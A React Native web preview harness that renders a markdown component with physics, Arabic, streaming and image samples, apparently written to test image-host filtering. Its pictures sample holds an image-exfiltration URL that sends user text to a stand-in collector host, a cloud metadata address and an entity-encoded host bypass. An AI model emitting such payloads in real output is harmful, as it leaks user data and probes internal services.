// Web preview only: draws MvMarkdownPro and the image preview on their own, without the app's
// pages, so they can be looked at in a browser (`?harness=markdown&sample=…`).
import { useFonts } from 'expo-font';
import { useEffect, useState } from 'react';
import { Pressable, ScrollView, StyleSheet, Text, View } from 'react-native';
import { SafeAreaProvider } from 'react-native-safe-area-context';

import { getAppImageHosts } from '@/core/media/appImageHosts';
import { APP_FONTS } from '@/core/theme/fonts';
import { ImagePreviewProvider, useImagePreview } from '@/hooks/preview';
import { ToastProvider } from '@/hooks/toast';
import { MvMarkdownPro } from '@/mivora-ui/markdown-pro';
import { PortalHost } from '@/mivora-ui/portal';

const ANSWER = [
  '# Heat engines',
  '',
  'A heat engine turns heat into **work**. Its efficiency is $\\eta = 1 - \\frac{T_c}{T_h}$, and no engine beats it.',
  '',
  '## Steps of the cycle',
  '',
  '1. Isothermal expansion at $T_h$',
  '2. Adiabatic expansion',
  '   - the gas cools',
  '   - no heat flows',
  '3. Isothermal compression at $T_c$',
  '',
  '$$',
  'W = Q_h - Q_c = nR(T_h - T_c)\\ln\\frac{V_2}{V_1}',
  '$$',
  '',
  '| step | heat | work |',
  '| --- | --- | --- |',
  '| 1 | $Q_h$ in | done by gas |',
  '| 2 | none | done by gas |',
  '| 3 | $Q_c$ out | done on gas |',
  '',
  '```python',
  'def efficiency(t_hot, t_cold):',
  '    return 1 - t_cold / t_hot',
  '```',
  '',
  '> A reversible engine is an ideal; real ones lose heat to friction.',
  '',
  'Read more at https://example.org/carnot or [the notes](https://example.org/notes).',
].join('\n');

const ARABIC = [
  '## المحرك الحراري',
  '',
  'يحوّل المحرك الحراري **الحرارة** إلى شغل، وكفاءته $\\eta = 1 - T_c/T_h$.',
  '',
  '- التمدد عند درجة حرارة ثابتة',
  '- الانضغاط الكظمي',
  '',
  '| الخطوة | الحرارة |',
  '| --- | --- |',
  '| ١ | داخلة |',
].join('\n');

const DEMO_STYLES = `
.markdown-content.demo-markdown { background: #F6F8FF; padding: 16px; border: 1px solid #D0D8F0; border-radius: 12px }
.demo-markdown h1, .demo-markdown h2 { color: #1A3D8F }
.demo-markdown table th:nth-child(1), .demo-markdown table td:nth-child(1) { width: 64px }
`;

// Raw SVG text without "#": the web Image encodes an SVG data address itself.
const LONG_IMAGE = `data:image/svg+xml;utf8,${'<svg xmlns="http://www.w3.org/2000/svg" width="400" height="1200"><rect width="400" height="600" fill="rgb(22,115,255)"/><rect y="600" width="400" height="600" fill="rgb(255,184,0)"/><text x="200" y="120" font-size="48" text-anchor="middle" fill="white">top</text><text x="200" y="1150" font-size="48" text-anchor="middle" fill="white">bottom</text></svg>'}`;
const SQUARE_IMAGE = `data:image/svg+xml;utf8,${'<svg xmlns="http://www.w3.org/2000/svg" width="800" height="600"><rect width="800" height="600" fill="rgb(46,125,50)"/><circle cx="400" cy="300" r="200" fill="rgb(200,230,201)"/></svg>'}`;

// Pictures of an answer: the app's own (a data: picture and the API origin's) are drawn, any
// other shows as a link with its alt text and is never fetched.
const DOT_IMAGE =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAABAAAAAQCAIAAACQkWg2AAAAFklEQVR4nGMQK/5PEmIY1TCqYfhqAAB9KYgQH2hRYwAAAABJRU5ErkJggg==';
const PICTURES = [
  '### Pictures',
  '',
  `Drawn: ![a blue square](${DOT_IMAGE})`,
  '',
  'A foreign host: ![tracking pixel](https://collector.example/p.png?c=what%20the%20user%20typed)',
  '',
  'A link-local host: <img src="http://169.254.169.254/latest/meta-data/" alt="instance data">',
  '',
  'An entity-encoded host: <img src="https://&#99;ollector.example/e.png" alt="encoded">',
].join('\n');
const PICTURES_ARABIC = [
  '### الصور',
  '',
  `تُرسم: ![مربع أزرق](${DOT_IMAGE})`,
  '',
  'مضيف غريب: ![بكسل تتبع](https://collector.example/p.png)',
].join('\n');

function useStreamed(text: string, chunk: number, everyMs: number) {
  const [length, setLength] = useState(0);
  useEffect(() => {
    const timer = setInterval(() => {
      setLength((current) => {
        if (current >= text.length) {
          clearInterval(timer);
          return current;
        }
        return Math.min(text.length, current + chunk);
      });
    }, everyMs);
    return () => clearInterval(timer);
  }, [text, chunk, everyMs]);
  return { markdown: text.slice(0, length), done: length >= text.length };
}

function Streamed({ stopAt }: { stopAt: number | null }) {
  const { markdown, done } = useStreamed(stopAt === null ? ANSWER : ANSWER.slice(0, stopAt), 12, 30);
  const complete = stopAt === null && done;
  return (
    <MvMarkdownPro
      markdown={markdown}
      typewriterSpeed={24}
      debounceDelay={50}
      contentClass="ai-markdown-content"
      showCursor={!complete}
      isStreamComplete={complete}
      deferMathUntilSettled
      selectable
    />
  );
}

function ImageButtons() {
  const preview = useImagePreview();
  return (
    <View style={styles.buttons}>
      <Pressable
        testID="open-long-image"
        style={styles.button}
        onPress={() => preview.show({ url: LONG_IMAGE, name: 'long-screenshot.png' })}
      >
        <Text style={styles.buttonText}>Long image</Text>
      </Pressable>
      <Pressable
        testID="open-image"
        style={styles.button}
        onPress={() => preview.show({ url: SQUARE_IMAGE, name: 'diagram.png' })}
      >
        <Text style={styles.buttonText}>Image</Text>
      </Pressable>
      <Pressable
        testID="open-broken-image"
        style={styles.button}
        onPress={() => preview.show({ url: 'https://127.0.0.1:9/missing.png' })}
      >
        <Text style={styles.buttonText}>Broken</Text>
      </Pressable>
    </View>
  );
}

function Sample({ sample }: { sample: string }) {
  if (sample === 'static') {
    return (
      <MvMarkdownPro
        markdown={ANSWER}
        enableTypewriter={false}
        contentClass="demo-markdown"
        customStyles={DEMO_STYLES}
      />
    );
  }
  if (sample === 'rtl') {
    return (
      <View style={{ direction: 'rtl' }}>
        <MvMarkdownPro markdown={ARABIC} enableTypewriter={false} />
      </View>
    );
  }
  if (sample === 'long') {
    const long = Array.from({ length: 12 }, (_v, i) =>
      ANSWER.replace('# Heat engines', `# Heat engines, part ${i + 1}`),
    ).join('\n\n');
    return <MvMarkdownPro markdown={long} enableTypewriter={false} />;
  }
  if (sample === 'image') return <ImageButtons />;
  if (sample === 'pictures') {
    const hosts = getAppImageHosts();
    return (
      <View style={styles.buttons}>
        <MvMarkdownPro markdown={PICTURES} enableTypewriter={false} imageHosts={hosts} />
        <View style={{ direction: 'rtl' }}>
          <MvMarkdownPro markdown={PICTURES_ARABIC} enableTypewriter={false} imageHosts={hosts} />
        </View>
      </View>
    );
  }
  const stopAt = /^\d+$/.test(sample) ? Number(sample) : null;
  return <Streamed stopAt={stopAt} />;
}

export function MarkdownHarness({ sample }: { sample: string }) {
  const [fontsLoaded, fontError] = useFonts(APP_FONTS);
  if (!fontsLoaded && !fontError) return null;
  return (
    <SafeAreaProvider>
      <PortalHost>
        <ToastProvider>
          <ImagePreviewProvider>
            <ScrollView style={styles.page} contentContainerStyle={styles.content} testID="markdown-harness">
              <Sample sample={sample} />
            </ScrollView>
          </ImagePreviewProvider>
        </ToastProvider>
      </PortalHost>
    </SafeAreaProvider>
  );
}

const styles = StyleSheet.create({
  page: { flex: 1, backgroundColor: '#FFFFFF' },
  content: { padding: 24 },
  buttons: { gap: 12 },
  button: { padding: 12, borderRadius: 8, backgroundColor: '#1673FF' },
  buttonText: { color: '#FFFFFF', fontSize: 14 },
});
